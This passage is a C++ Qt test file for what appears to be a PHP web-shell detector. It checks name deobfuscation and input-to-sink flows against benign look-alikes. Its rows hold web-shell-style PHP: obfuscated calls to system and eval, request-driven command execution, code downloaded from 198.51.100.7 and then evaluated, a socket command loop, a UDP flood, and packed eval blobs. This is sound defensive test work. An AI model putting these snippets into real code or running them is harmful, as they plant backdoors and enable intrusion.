// The PHP analysis on its own: how the normaliser folds names that code
// assembles at run time, and which flows of request input to a sink make a
// finding (and which look-alikes in ordinary code must not).

#include "EmbeddedRules.h"
#include "RuleSet.h"
#include "analysis/Analysis.h"

#include <QTest>
#include <cstring>
#include <yara.h>

namespace {

// 'text' ^ key, written as a PHP double-quoted literal of \x escapes.
QByteArray xorLiteral(const QByteArray& text, char key)
{
    // Each byte of text, XORed with key, becomes a four-character \x escape inside double quotes,
    // so PHP decodes the literal back to the XORed bytes. The caller then XORs it again with a
    // same-length run of the key to get the name back, and the normaliser can only see that name
    // by folding the ^ operator.
    QByteArray out = "\"";
    // QByteArray::number in base 16 drops the leading zero for bytes below 0x10, so rightJustified
    // pads every byte to two hex digits. The uchar cast keeps bytes above 0x7F from printing as
    // negative numbers.
    for (char c : text)
        out += "\\x" + QByteArray::number(uchar(c ^ key), 16).rightJustified(2, '0');
    return out + "\"";
}

// Uses the same escaping as xorLiteral, but each byte is inverted to match PHP's ~ on a string,
// which flips every bit of every byte. The "bitwise not" row applies ~ to this literal, so the
// name appears only once the operator is folded.
QByteArray notLiteral(const QByteArray& text)
{
    QByteArray out = "\"";
    // ~c promotes the char to int with its upper bits set, so the uchar cast keeps only the low
    // eight bits before the byte is written as two hex digits.
    for (char c : text)
        out += "\\x" + QByteArray::number(uchar(~c), 16).rightJustified(2, '0');
    return out + "\"";
}

// Base64 of pseudo-random bytes: reads like compressed, encoded data.
QByteArray encodedBlob(int size)
{
    // Bytes are produced until there are at least size of them, which is more raw data than the
    // encoded text needs.
    QByteArray bytes;
    // The fixed starting state makes the blob the same on every run, so the packed-data rows
    // expect the same findings each time.
    quint32 x = 2463534242u;
    while (bytes.size() < size) {
        // The shifts 13, 17 and 5 are the xorshift32 generator. Only the low byte of each new
        // state is kept, giving one byte per step.
        x ^= x << 13;
        x ^= x >> 17;
        x ^= x << 5;
        bytes += char(x & 0xFF);
    }
    // Base64 grows data by a third, so left(size) cuts the encoded text to exactly size
    // characters. For 70000 that is 70000 characters, a multiple of four, with no padding.
    return bytes.toBase64().left(size);
}

// The blob cut into lines glued with '.', as packers write it.
QByteArray gluedLines(const QByteArray& blob)
{
    // The blob is written as single-quoted chunks of 76 characters, each joined to the next by a
    // dot and a newline. Example: 160 characters give chunks at 0, 76 and 152, so there are two
    // joins and then a closing quote.
    QByteArray out = "'";
    // The test i + 76 < blob.size() decides whether another chunk follows. When the length is an
    // exact multiple of 76, the last chunk ends with the plain quote and no dangling dot.
    for (int i = 0; i < blob.size(); i += 76)
        out += blob.mid(i, 76) + (i + 76 < blob.size() ? "'.\n'" : "'");
    return out;
}

// Runs the analysis directly, without the marks argument and so without a rule pass. fromDecoding
// is passed through unchanged, and folding() sets it only for rows whose tag starts with
// "decoded".
Analysis::Result analyse(const QByteArray& code, bool fromDecoding = false)
{
    return Analysis::analyse(Analysis::Language::Php, code.toStdString(), fromDecoding);
}

// This is the YARA scan callback. data is cast first but read only after the message check,
// because && short-circuits, so messages other than a rule match never touch rule. Matching the
// marks rule sets the caller's Marks to Found, and nothing here sets it back.
int onMarks(YR_SCAN_CONTEXT*, int message, void* data, void* user)
{
    const auto* rule = static_cast<const YR_RULE*>(data);
    if (message == CALLBACK_MSG_RULE_MATCHING && std::strcmp(rule->identifier, kAnalysisMarksRule) == 0)
        *static_cast<Analysis::Marks*>(user) = Analysis::Marks::Found;
    // Continuing on every message lets the scan run to the end instead of stopping at the first
    // matching rule.
    return CALLBACK_CONTINUE;
}

// The analysis as the engine runs it: told by its rule pass over the same
// text (the built-in PHP set) whether the text holds a mark worth analysing.
Analysis::Result analyseAfterRules(const QByteArray& code, bool fromDecoding = false)
{
    // Static, so the built-in rules are built once and then shared by every row of every test in
    // this file.
    static const RuleSet rules;
    // The value starts as Absent and stays so unless onMarks sees kAnalysisMarksRule match during
    // the scan.
    Analysis::Marks marks = Analysis::Marks::Absent;
    // The same std::string is both scanned and analysed, so the rule pass and the analysis see
    // identical bytes.
    const std::string text = code.toStdString();
    // Fast mode lets YARA stop looking for a string after its first match, and the final 0 sets no
    // timeout. A failed scan returns an empty Result, which the row comparisons then report as a
    // mismatch.
    if (yr_rules_scan_mem(rules.phpRules(), reinterpret_cast<const uint8_t*>(text.data()), text.size(),
                          SCAN_FLAGS_FAST_MODE, onMarks, &marks, 0) != ERROR_SUCCESS)
        return {};
    // Unlike analyse(), this passes the marks found by the rule pass into the analysis.
    return Analysis::analyse(Analysis::Language::Php, text, fromDecoding, marks);
}

// Each finding becomes its rule name, with "?" added when it is not confirmed. Example: an
// unconfirmed packed finding and a confirmed unpacked one give
// "zv_php_flow_packed?,zv_php_flow_unpacked".
QString rulesOf(const Analysis::Result& r)
{
    QStringList rules;
    // Duplicate rule names are kept, so two findings of the same rule appear twice in the joined
    // text.
    for (const Analysis::Finding& f : r.findings)
        rules << QString::fromStdString(f.rule) + (f.confirmed ? "" : "?");
    // Sorting makes the text independent of the order in which the analysis reports findings, so
    // the expected strings are written in sorted order.
    rules.sort();
    // No findings give "-", the marker the flow rows use for ordinary code.
    return rules.isEmpty() ? QStringLiteral("-") : rules.join(',');
}

} // namespace

// Each *_data slot fills a table of rows, and the Qt Test runner calls the slot of the same name
// once per row, with QFETCH reading that row's columns.
class TestZvPhpAnalysis : public QObject
{
    Q_OBJECT

private slots:
    void folding_data();
    void folding();
    void flows_data();
    void flows();
    void findingsAreWellFormed();
    // This slot takes no data table. It feeds degenerate sources straight to analyse() and checks
    // both the findings and the size of the normalised text.
    void hostileInputStaysBounded();
};

// Each row spells a call name only at run time, paired with the text that must appear in the
// normalised source once that name is folded into a literal followed by an opening parenthesis.
void TestZvPhpAnalysis::folding_data()
{
    QTest::addColumn<QByteArray>("code");
    // spelt is checked with contains, so the rest of the normalised text is free, but spacing and
    // quoting within spelt must match exactly.
    QTest::addColumn<QByteArray>("spelt"); // must appear in the normalised text

    // This shared tail calls the folded variable on POST input. Appending it to each row's
    // assignments puts the folded name directly before "(".
    const QByteArray in = "($_POST['x']);";
    // Example: 'ass' . "ert" folds to the literal assert, so "$f($_POST['x'])" must normalise to
    // text containing "assert(". The two pieces use both quote styles.
    QTest::newRow("concatenation") << "<?php $f = 'ass' . \"ert\"; $f" + in << QByteArray("assert(");
    QTest::newRow("append") << "<?php $f = 'sys'; $f .= 'tem'; $f" + in << QByteArray("system(");
    // The ^ operand is six K's, one key byte per byte of "system", so byte-wise XOR restores the
    // name from the escaped literal.
    QTest::newRow("xor") << "<?php $k = str_repeat('K', 6); $f = " + xorLiteral("system", 'K') +
                                " ^ 'KKKKKK'; $f" + in
                         << QByteArray("system(");
    QTest::newRow("bitwise not") << "<?php $f = ~" + notLiteral("assert") + "; $f" + in
                                 << QByteArray("assert(");
    // Some chr arguments are sums, so each argument has to be evaluated before its character is
    // known and the pieces are joined.
    QTest::newRow("chr arithmetic")
        << "<?php $f = chr(0x70 + 3) . chr(121) . chr(115) . chr(116) . chr(100 + 1) . "
           "chr(109); $f" +
               in
        << QByteArray("system(");
    // toHex writes the name as hex digits, and pack('H*', ...) turns them back into bytes, so the
    // fold has to decode hex.
    QTest::newRow("pack") << "<?php $f = pack('H*', '" + QByteArray("passthru").toHex() + "'); $f" + in
                          << QByteArray("passthru(");
    // str_replace with an empty replacement removes every marker letter from the subject. The fold
    // has to apply it before the name exists.
    QTest::newRow("marker removed") << "<?php $f = str_replace('Q', '', 'aQsQsQeQrQt'); $f" + in
                                    << QByteArray("assert(");
    // Here the call sits inside an echo statement rather than standing alone, and strrev has to
    // reverse the literal.
    QTest::newRow("reversed") << "<?php $f = strrev('cexe_llehs'); echo $f" + in << QByteArray("shell_exec(");
    QTest::newRow("rot13") << "<?php $f = str_rot13('nffreg'); $f" + in << QByteArray("assert(");
    // The name appears only as base64 text, so folding has to decode it.
    QTest::newRow("base64 name") << "<?php $f = base64_decode('YXNzZXJ0'); $f" + in << QByteArray("assert(");
    QTest::newRow("implode") << "<?php $f = implode('', array('sy', 'st', 'em')); $f" + in
                             << QByteArray("system(");
    // The list is built by two [] appends, and join with a single argument glues the elements in
    // append order.
    QTest::newRow("join of a built list")
        << "<?php $p[] = 'ass'; $p[] = 'ert'; $f = join($p); $f" + in << QByteArray("assert(");
    // Interpolation uses both the braced and the bare variable form in one double-quoted string.
    QTest::newRow("interpolated") << "<?php $a = 'ass'; $b = 'ert'; $f = \"{$a}$b\"; $f" + in
                                  << QByteArray("assert(");
    // A braced variable-variable assembles a superglobal's name. The expected text shows the
    // normaliser rewriting it to the plain $_POST form.
    QTest::newRow("braced superglobal")
        << QByteArray("<?php eval(${'_PO' . 'ST'}['x']);") << QByteArray("eval($_POST[");
    // The folded name is the callback argument rather than a direct call, and it is expected back
    // as a single-quoted literal.
    QTest::newRow("callback name") << QByteArray(
                                          "<?php $c = 'ass' . 'ert'; array_map($c, array($_GET['x']));")
                                   << QByteArray("array_map('assert',");
    QTest::newRow("comments between pieces")
        << "<?php $f = 'ev' /* x */ . // y\n 'al'; # z\n$g = 'as' . 'sert'; $g" + in << QByteArray("assert(");
    // A list of byte values is mapped through chr and imploded, so each value has to become its
    // character.
    QTest::newRow("bytes mapped through chr")
        << "<?php $f = implode('', array_map('chr', array(112, 97, 115, 115, 116, 104, 114, 117))); $f" + in
        << QByteArray("passthru(");
    // There is no opening tag because the text stands for a layer that has already been decoded.
    // folding() passes fromDecoding as true because the tag starts with "decoded".
    QTest::newRow("decoded layer without tag") << "$f='as'.'sert';$f" + in << QByteArray("assert(");
}

// Each row is checked twice: once directly, and once through the engine's rule pass over the same
// text.
void TestZvPhpAnalysis::folding()
{
    QFETCH(QByteArray, code);
    QFETCH(QByteArray, spelt);
    // The data tag chooses fromDecoding, so renaming a row to begin or stop beginning with
    // "decoded" changes how it is analysed.
    const bool decoded = QByteArray(QTest::currentDataTag()).startsWith("decoded");
    const Analysis::Result r = analyse(code, decoded);
    // On failure the normalised text is printed as the message. The comparison that follows
    // requires the rule pass to produce exactly the same normalised text, so the marks rule must
    // match every row.
    QVERIFY2(QByteArray::fromStdString(r.normalised).contains(spelt), r.normalised.c_str());
    // The engine's rule finds every mark the analysis looks for by itself.
    QCOMPARE(analyseAfterRules(code, decoded).normalised, r.normalised);
}

// The rows fall into two groups: input flowing to a sink, which expects findings, and ordinary
// code with the same calls, which expects "-". flows() checks every row both with and without the
// rule pass.
void TestZvPhpAnalysis::flows_data()
{
    QTest::addColumn<QByteArray>("code");
    QTest::addColumn<QString>("rules"); // sorted, "?" marks a suspicious finding, "-" none

    // Input followed to a sink.
    QTest::newRow("command through variables")
        << QByteArray("<?php $c = $_REQUEST['c']; $d = trim(stripslashes($c)); echo shell_exec($d);")
        << "zv_php_flow_command";
    // A backtick runs its contents as a command, so input interpolated inside it counts as a
    // command sink.
    QTest::newRow("backtick") << QByteArray("<?php $c = $_GET['c']; echo `$c 2>&1`;")
                              << "zv_php_flow_command";
    QTest::newRow("eval of decoded cookie")
        << QByteArray("<?php $p = base64_decode($_COOKIE['p']); @eval($p);") << "zv_php_flow_eval";
    QTest::newRow("header input") << QByteArray("<?php $h = getallheaders(); assert($h['X-Data']);")
                                  << "zv_php_flow_eval";
    QTest::newRow("wrapper function")
        << QByteArray(
               "<?php function run($line) { $out = ''; if (function_exists('exec')) { exec($line, $o); }"
               " else { $out = system($line); } return $out; }\n echo run($_POST['q']);")
        << "zv_php_flow_wrapper";
    QTest::newRow("value returned by a function")
        << QByteArray("<?php function arg($k) { return $_POST[$k]; } passthru(arg('cmd'));")
        << "zv_php_flow_command";
    QTest::newRow("callee from input") << QByteArray("<?php $_GET['f']($_GET['a']);") << "zv_php_flow_callee";
    QTest::newRow("callback from input")
        << QByteArray("<?php $cb = $_REQUEST['cb']; $list = array($_REQUEST['a']); array_filter($list, $cb);")
        << "zv_php_flow_callback";
    // Two findings are expected: the callback flow from input, and the folded name that spells a
    // dangerous function without any input.
    QTest::newRow("dangerous callback, input data")
        << QByteArray("<?php $f = 'sys' . 'tem'; $a = array($_POST['z']); array_map($f, $a);")
        << "zv_php_flow_callback,zv_php_flow_hidden_name";
    QTest::newRow("writer") << QByteArray("<?php file_put_contents($_POST['n'], $_POST['d']);")
                            << "zv_php_flow_write";
    QTest::newRow("writer through a handle")
        << QByteArray("<?php $n = $_GET['to']; $h = fopen($n, 'wb'); fwrite($h, base64_decode($_POST['b']));")
        << "zv_php_flow_write";
    QTest::newRow("uploaded to a name of its own")
        << QByteArray("<?php move_uploaded_file($_FILES['f']['tmp_name'], $_FILES['f']['name']);")
        << "zv_php_flow_write";
    // The trailing "?" means this include of raw input is expected as an unconfirmed finding,
    // unlike the confirmed include of an upload.
    QTest::newRow("include of input")
        << QByteArray("<?php $p = $_GET['page']; include($p);") << "zv_php_flow_include?";
    QTest::newRow("include of an upload")
        << QByteArray("<?php include $_FILES['x']['tmp_name'];") << "zv_php_flow_include_upload";
    QTest::newRow("decrypting loader")
        << QByteArray("<?php $k = 'e45e329feb5d925b'; $d = openssl_decrypt(file_get_contents('php://input'), "
                      "'AES128', $k); eval($d);")
        << "zv_php_flow_loader";
    QTest::newRow("xor loader")
        << QByteArray(
               "<?php $k = 'k3y'; $d = $_POST['d']; for ($i = 0; $i < strlen($d); $i++) { $d[$i] = $d[$i] ^ "
               "$k[$i % 3]; } assert($d);")
        << "zv_php_flow_loader";
    // The field cmd is declared in HTML and used in PHP without being assigned first, so the
    // variable counts as request input.
    QTest::newRow("form field under register_globals")
        << QByteArray("<form method=post><input name=\"cmd\"></form><?php if ($cmd) { system($cmd); } ?>")
        << "zv_php_flow_command";
    QTest::newRow("extract") << QByteArray("<?php extract($_REQUEST); if (isset($x)) { eval($x); }")
                             << "zv_php_flow_eval";
    QTest::newRow("code downloaded, then run")
        << QByteArray("<?php $u = 'ht' . 'tp://198.51.100.7/p/' . 'x.txt'; $c = @file_get_contents($u);\n"
                      "eval('?>' . gzinflate(base64_decode($c)));")
        << "zv_php_flow_fetched";
    QTest::newRow("code downloaded to a file, then included")
        << QByteArray("<?php if (isset($_GET['k'])) { $t = sys_get_temp_dir() . '/w.php'; "
                      "file_put_contents($t, file_get_contents('https://198.51.100.7/w.txt')); include $t; }")
        << "zv_php_flow_fetched";
    QTest::newRow("code downloaded by curl when the first way fails, then run")
        << QByteArray("<?php $u = 'https://198.51.100.7/x.txt'; $c = @file_get_contents($u);\n"
                      "if (!$c) { $h = curl_init($u); curl_setopt($h, CURLOPT_RETURNTRANSFER, 1); $c = "
                      "curl_exec($h); }\n"
                      "eval('?>' . $c);")
        << "zv_php_flow_fetched";
    // Downloaded data is decoded, cached and echoed but never run, so nothing is expected, unlike
    // the fetched rows above.
    QTest::newRow("feed downloaded and shown")
        << QByteArray("<?php $f = json_decode(file_get_contents('https://example.org/feed.json'), true);\n"
                      "file_put_contents(__DIR__ . '/cache/feed.json', json_encode($f)); echo $f['title'];")
        << "-";
    QTest::newRow("request fields made variables by name")
        << QByteArray(
               "<?php foreach (explode(' ', 'cmd dir') as $n) { if (isset($_POST[$n])) $$n = $_POST[$n]; }\n"
               "if ($cmd) { system($cmd); }")
        << "zv_php_flow_command";
    // Unlike the row above, the names come from settings or are escaped with htmlspecialchars, and
    // $cmd never receives raw request input.
    QTest::newRow("settings made variables by name")
        << QByteArray("<?php foreach ($settings as $n => $v) { $$n = $v; }\n"
                      "foreach (array('title', 'body') as $n) { $$n = htmlspecialchars($_POST[$n]); }\n"
                      "if ($cmd) { system($cmd); }")
        << "-";
    QTest::newRow("commands from a socket") << QByteArray("<?php $s = fsockopen($host, 4444); while ($l = "
                                                          "fgets($s, 1024)) { fputs($s, shell_exec($l)); }")
                                            << "zv_php_flow_remote";
    QTest::newRow("preg_replace e") << QByteArray("<?php preg_replace('/.*/e', $_POST['r'], 'x');")
                                    << "zv_php_flow_preg_eval";
    QTest::newRow("preg_replace e running eval of a built text")
        << QByteArray("<?php $d = str_replace('#', '', 'Zm#9v');\n"
                      "preg_replace('/x/e', 'e'.'v'.'al(base64_decode($d))', 'x');")
        << "zv_php_flow_preg_eval";
    // The /e replacement only upper-cases the match, with no request input and no eval text, so
    // nothing is expected.
    QTest::newRow("preg_replace e formatting the match")
        << QByteArray("<?php echo preg_replace('/(\\w+)/e', 'strtoupper(\\'$1\\')', $title);") << "-";
    // A name folded from a reversed literal is a finding by itself, even with no request input in
    // the file.
    QTest::newRow("hidden name, no input")
        << QByteArray("<?php $f = strrev('tressa'); $f($data);") << "zv_php_flow_hidden_name";
    // This row and the next three show that a flow survives when only some branches reassign the
    // variable, or when the input is assigned after its test.
    QTest::newRow("kept through a branch without braces")
        << QByteArray(
               "<?php $c = $_POST['c']; if ($c == '') $c = 'id'; else $c = $c . ' 2>&1'; exec($c, $out);")
        << "zv_php_flow_command";
    QTest::newRow("kept through a block")
        << QByteArray("<?php $c = $_POST['c']; if ($short) { $c = 'ls'; } system($c);")
        << "zv_php_flow_command";
    QTest::newRow("default in the other branch")
        << QByteArray("<?php if (isset($_POST['c'])) { $c = $_POST['c']; } else { $c = 'id'; } system($c);")
        << "zv_php_flow_command";
    QTest::newRow("input written after its test")
        << QByteArray("<?php $x = $_GET['a']; if (is_numeric($x)) { $x = $_POST['c']; system($x); }")
        << "zv_php_flow_command";
    QTest::newRow("negated test")
        << QByteArray("<?php if (!is_numeric($_GET['n'])) { passthru('ping ' . $_GET['n']); }")
        << "zv_php_flow_command";
    QTest::newRow("callback named by input in a pair")
        << QByteArray("<?php call_user_func(array($obj, $_GET['m']), $_GET['a']);") << "zv_php_flow_callback";
    // Reporting an invalid value without replacing it or exiting still leaves the input on its way
    // to system.
    QTest::newRow("invalid input reported, still used")
        << QByteArray("<?php $c = $_POST['c']; if (!in_array($c, $ok)) { echo 'unknown'; } system($c);")
        << "zv_php_flow_command";
    // The fallback runs only when $strict is also true, so the input can still reach the callback.
    QTest::newRow("fallback only under a second condition")
        << QByteArray("<?php $a = $_GET['a']; if (!in_array($a, $ok) && $strict) $a = 'index'; "
                      "call_user_func($a);")
        << "zv_php_flow_callback";
    // Variable variables name both the superglobal and the called function, and both have to be
    // resolved to reach the command finding.
    QTest::newRow("variable variables")
        << QByteArray("<?php $a = 'b'; $b = 'system'; $g = '_GET'; $in = $$g; $$a($in['c']);")
        << "zv_php_flow_command";
    // The superglobal's name is built with ^, so the analysis has to fold the XOR before it can
    // trace the input.
    QTest::newRow("superglobal named by xor")
        << QByteArray("<?php $n = '_' . ('om|' ^ '((('); $in = $$n; eval($in['x']);") << "zv_php_flow_eval";
    QTest::newRow("query parsed into an array")
        << QByteArray("<?php parse_str($_SERVER['QUERY_STRING'], $q); $q['f']($q['a']);")
        << "zv_php_flow_callee";
    QTest::newRow("function named through GLOBALS")
        << QByteArray("<?php $GLOBALS['fn'] = 'assert'; $r = $GLOBALS['_REQUEST']; $GLOBALS['fn']($r['x']);")
        << "zv_php_flow_eval";
    QTest::newRow("static method named as a callback")
        << QByteArray("<?php class Runner { public static function go($x) { return assert($x); } }\n"
                      "call_user_func('Runner::go', $_REQUEST['x']);")
        << "zv_php_flow_wrapper";
    QTest::newRow("method named in a pair of strings")
        << QByteArray("<?php class Tool { static function run($c) { return shell_exec($c); } }\n"
                      "echo call_user_func(array('Tool', 'run'), $_GET['c']);")
        << "zv_php_flow_wrapper";
    QTest::newRow("own function mapped over input")
        << QByteArray("<?php function run($c) { system($c); } array_map('run', $_POST['list']);")
        << "zv_php_flow_wrapper";
    QTest::newRow("arguments taken with func_get_args")
        << QByteArray("<?php function hook() { $a = func_get_args(); return $a[0]($a[1]); }\n"
                      "hook($_REQUEST['f'], $_REQUEST['c']);")
        << "zv_php_flow_callee";
    QTest::newRow("parameter called as a function")
        << QByteArray("<?php function apply($fn, $v) { return $fn($v); } echo apply($_GET['f'], $_GET['v']);")
        << "zv_php_flow_callee";
    QTest::newRow("reflected function invoked")
        << QByteArray("<?php $r = new ReflectionFunction('passthru'); $r->invoke($_GET['c']);")
        << "zv_php_flow_command";
    QTest::newRow("reflected method invoked with a list")
        << QByteArray("<?php class Job { function run($c) { eval($c); } }\n"
                      "$m = new ReflectionMethod('Job', 'run'); $m->invokeArgs(new Job, array($_POST['c']));")
        << "zv_php_flow_wrapper";
    QTest::newRow("closure from a callable name")
        << QByteArray("<?php $f = Closure::fromCallable('shell_exec'); echo $f($_GET['c']);")
        << "zv_php_flow_command";
    QTest::newRow("closure in a variable")
        << QByteArray("<?php $run = function ($c) { return `$c`; }; echo $run($_POST['c']);")
        << "zv_php_flow_wrapper";
    QTest::newRow("closure with a captured callee")
        << QByteArray("<?php $f = $_GET['f']; $go = function ($x) use ($f) { return $f($x); }; $go(1);")
        << "zv_php_flow_callee";
    QTest::newRow("destructor run on unserialised input")
        << QByteArray("<?php class Cache { public $code = ''; function __destruct() { if ($this->code) "
                      "{ assert($this->code); } } }\n$o = unserialize(base64_decode($_COOKIE['s']));")
        << "zv_php_flow_unserialize";
    QTest::newRow("wakeup callback, unserialised first")
        << QByteArray("<?php $o = unserialize($_POST['d']);\nclass Hook { public $f; public $a; "
                      "function __wakeup() { call_user_func($this->f, $this->a); } }")
        << "zv_php_flow_unserialize";
    QTest::newRow("destructor of a property set from input")
        << QByteArray("<?php class Task { public $c; function __destruct() { system($this->c); } }\n"
                      "$t = new Task(); $t->c = $_COOKIE['task'];")
        << "zv_php_flow_command";
    QTest::newRow("request code written, then included")
        << QByteArray("<?php $f = tempnam(sys_get_temp_dir(), 'v'); file_put_contents($f, '<?php ' . "
                      "$_POST['v']); include $f; unlink($f);")
        << "zv_php_flow_include_upload";
    QTest::newRow("image metadata called")
        << QByteArray("<?php $m = exif_read_data('a.jpg'); $f = $m['Software']; $f($m['Artist']);")
        << "zv_php_flow_callee";
    QTest::newRow("mail to a request list")
        << QByteArray("<?php $text = $_POST['t']; foreach (explode(',', $_POST['to']) as $to) { "
                      "mail(trim($to), 'hi', $text); }")
        << "zv_php_flow_mailer";
    QTest::newRow("mail with recipient and text from the request")
        << QByteArray("<?php mail($_POST['to'], $_POST['s'], $_POST['b']);") << "zv_php_flow_mailer?";
    QTest::newRow("database of the request's choosing")
        << QByteArray("<?php $m = new mysqli($_POST['h'], $_POST['u'], $_POST['p']); "
                      "$r = $m->query($_POST['q']);")
        << "zv_php_flow_database";
    QTest::newRow("database by function, dsn from the request")
        << QByteArray("<?php $l = mysqli_connect($_GET['host'], 'root', $_GET['pw']); "
                      "mysqli_query($l, $_GET['sql']);")
        << "zv_php_flow_database";
    // Spreading the POST array supplies both the sorted array and the comparison callback, so one
    // spread counts as a callback flow.
    QTest::newRow("arguments unpacked from the request")
        << QByteArray("<?php @uasort(...$_POST);") << "zv_php_flow_callback";
    QTest::newRow("name from a keyed array")
        << QByteArray(
               "<?php $p = array('x' => 'pass', 'y' => 'thru'); $f = $p['x'] . $p['y']; $f($_GET['c']);")
        << "zv_php_flow_command,zv_php_flow_hidden_name";
    QTest::newRow("error handler running the message")
        << QByteArray("<?php set_error_handler(function ($n, $m) { eval($m); });\n"
                      "trigger_error($_POST['m'], E_USER_WARNING);")
        << "zv_php_flow_wrapper";
    QTest::newRow("shell registered as an SQL function")
        << QByteArray("<?php $db = new SQLite3(':memory:'); $db->createFunction('s', 'passthru'); "
                      "$db->query(\"SELECT s('\" . $_GET['c'] . \"')\");")
        << "zv_php_flow_callback";
    QTest::newRow("stream wrapper serving request code")
        << QByteArray("<?php class W { public $d; function stream_open($p, $m, $o, &$x) { $this->d = "
                      "$_POST['s']; return true; } function stream_read($n) { return $this->d; } }\n"
                      "stream_wrapper_register('w', 'W'); include 'w://x';")
        << "zv_php_flow_include_upload";
    QTest::newRow("code kept in the session, run later")
        << QByteArray("<?php session_start(); if (isset($_SESSION['k'])) { eval($_SESSION['k']); } "
                      "else { $_SESSION['k'] = base64_decode($_POST['k']); }")
        << "zv_php_flow_stored";

    // The host comes from input and the loop sends to it without end, which is the flood case; the
    // fixed-host worker below expects nothing.
    QTest::newRow("flood of a named host")
        << QByteArray("<?php $host = $_GET['host']; while (true) { $s = fsockopen('udp://' . $host, 53); "
                      "fwrite($s, str_repeat('X', 1024)); fclose($s); }")
        << "zv_php_flow_flood";

    // The name is decoded by a function defined in the same file, so the analysis has to run that
    // small decoder on its literal arguments.
    QTest::newRow("name from the file's own byte decoder")
        << QByteArray("<?php function d($s, $k) { $o = ''; for ($i = 0; $i < strlen($s); $i++) "
                      "{ $o .= chr(ord($s[$i]) - ord($k[$i % strlen($k)])); } return $o; }\n"
                      "(@$_ = d('\xc2\xd8\xc9', 'ab')).@$_(d('\xd6\xd2', 'ab'));")
        << "zv_php_flow_hidden_name";
    // Code run from a blob the file carries, too long to fold.
    QTest::newRow("unpacked blob") << "<?php $d = '" + encodedBlob(70000) +
                                          "'; eval(gzinflate(base64_decode($d)));"
                                   << "zv_php_flow_packed?,zv_php_flow_unpacked";
    // The blob arrives in glued lines and is unpacked through a function whose decoder name is
    // itself concatenated, with a comment between eval and its parenthesis.
    QTest::newRow("unpacked glued lines through a function")
        << "<?php function unpack_it($s) { $f = 'base' . '64_decode'; return gzinflate($f($s)); }\n$d = " +
               gluedLines(encodedBlob(70000)) + ";\neval/* x */(unpack_it($d));"
        << "zv_php_flow_packed?,zv_php_flow_unpacked";

    // The same words in ordinary code.
    QTest::newRow("worker on a fixed host")
        << QByteArray("<?php $q = $_GET['queue']; while (true) { $s = fsockopen('127.0.0.1', 11300); "
                      "fwrite($s, 'reserve ' . intval($q)); fclose($s); }")
        << "-";
    // basename of the input plus a fixed folder and extension is treated as validated, so this
    // include is no finding.
    QTest::newRow("validated page include")
        << QByteArray("<?php $page = basename($_GET['p']); include 'pages/' . $page . '.php';") << "-";
    QTest::newRow("small page escaping what it runs")
        << QByteArray("<?php $n = basename($_GET['img']); $cmd = '/usr/bin/convert ' . "
                      "escapeshellarg('/srv/up/' . $n)"
                      " . ' -thumbnail 64x ' . escapeshellarg('/srv/th/' . $n); exec($cmd, $o, $rc);")
        << "-";
    QTest::newRow("escaped command argument")
        << QByteArray("<?php system('ls -l ' . escapeshellarg($_GET['d']));") << "-";
    QTest::newRow("harmless callback")
        << QByteArray("<?php $cb = 'strtoupper'; print_r(array_map($cb, $_GET['a']));") << "-";
    QTest::newRow("prefixed action") << QByteArray("<?php call_user_func('do_' . $_GET['action']);") << "-";
    QTest::newRow("log file") << QByteArray(
                                     "<?php file_put_contents('/var/log/app.log', $_POST['m'], FILE_APPEND);")
                              << "-";
    // A later constant assignment replaces the input before the sink, so no flow remains.
    QTest::newRow("overwritten") << QByteArray("<?php $x = $_GET['x']; $x = 'uptime'; system($x);") << "-";
    QTest::newRow("replaced in the other branch")
        << QByteArray(
               "<?php if (isset($_FILES['f'])) { $file = $_FILES['f']['tmp_name']; $_SESSION['p'] = "
               "file_get_contents($file); } elseif (isset($_SESSION['p'])) { $file = sys_get_temp_dir() "
               ". '/import'; file_put_contents($file, $_SESSION['p']); }")
        << "-";
    QTest::newRow("tested in a ternary")
        << QByteArray("<?php function draw($c) { passthru($c); }\n$w = isset($_GET['w']) && "
                      "is_numeric($_GET['w']) ? $_GET['w'] : 600; draw('rrdtool graph -w ' . $w);")
        << "-";
    QTest::newRow("tested by the if around it")
        << QByteArray(
               "<?php $w = 600; if (ctype_digit($_GET['w'])) $w = $_GET['w'];\n"
               "if (preg_match('/^[a-z0-9]+$/', $_GET['h'])) { system('ping -c1 ' . $_GET['h'] . ' -s ' . "
               "$w); }")
        << "-";
    QTest::newRow("upload kept under its name in our folder")
        << QByteArray("<?php $f = $_FILES['logo']; $h = fopen($this->dir . '/' . $f['name'], 'w'); "
                      "fwrite($h, file_get_contents($f['tmp_name']));")
        << "-";
    QTest::newRow("method named in a pair")
        << QByteArray("<?php $sp = $_REQUEST['sp']; call_user_func(array($sp['handler'], 'config'), $sp);")
        << "-";
    // Unlike "fallback only under a second condition", the unlisted value is always replaced here,
    // so nothing reaches the callback.
    QTest::newRow("unlisted value replaced by a default")
        << QByteArray("<?php $a = $_GET['action']; if (!in_array($a, $actions, true)) $a = 'index'; "
                      "echo call_user_func(array($c, $a));")
        << "-";
    QTest::newRow("unlisted value replaced in a block")
        << QByteArray("<?php $a = isset($_GET['a']) ? $_GET['a'] : 'index'; if (!in_array($a, $ok)) { "
                      "$a = 'index'; } call_user_func($a);")
        << "-";
    // Invalid input ends the request through exit or die, so the system call after the checks only
    // runs on validated values.
    QTest::newRow("invalid input ends the request")
        << QByteArray(
               "<?php $h = $_GET['h']; if (!preg_match('/^[a-z0-9.]+$/', $h)) { "
               "http_response_code(400); exit('bad host'); }\n"
               "if (ctype_digit($_GET['n']) === false) die();\nsystem('ping -c ' . $_GET['n'] . ' ' . $h);")
        << "-";
    QTest::newRow("variable named by a variable")
        << QByteArray("<?php $name = 'title'; $$name = $_GET['t']; echo htmlspecialchars($title);") << "-";
    QTest::newRow("query parsed for a number")
        << QByteArray(
               "<?php parse_str($_SERVER['QUERY_STRING'], $q); $n = isset($q['p']) ? (int) $q['p'] : 1; "
               "echo $n;")
        << "-";
    QTest::newRow("formatter kept in GLOBALS")
        << QByteArray("<?php $GLOBALS['fmt'] = 'strtoupper'; echo $GLOBALS['fmt']($_GET['x']);") << "-";
    QTest::newRow("own cleaner mapped over input")
        << QByteArray("<?php function clean($s) { return trim(strip_tags($s)); } "
                      "$list = array_map('clean', $_POST['tags']);")
        << "-";
    QTest::newRow("parameter called with a fixed function")
        << QByteArray(
               "<?php function apply($fn, $v) { return $fn($v); } echo apply('strtoupper', $_GET['v']);")
        << "-";
    QTest::newRow("escaping method named as a callback")
        << QByteArray("<?php class View { static function esc($s) { return htmlspecialchars($s); } }\n"
                      "echo call_user_func('View::esc', $_GET['q']);")
        << "-";
    QTest::newRow("reflected formatter")
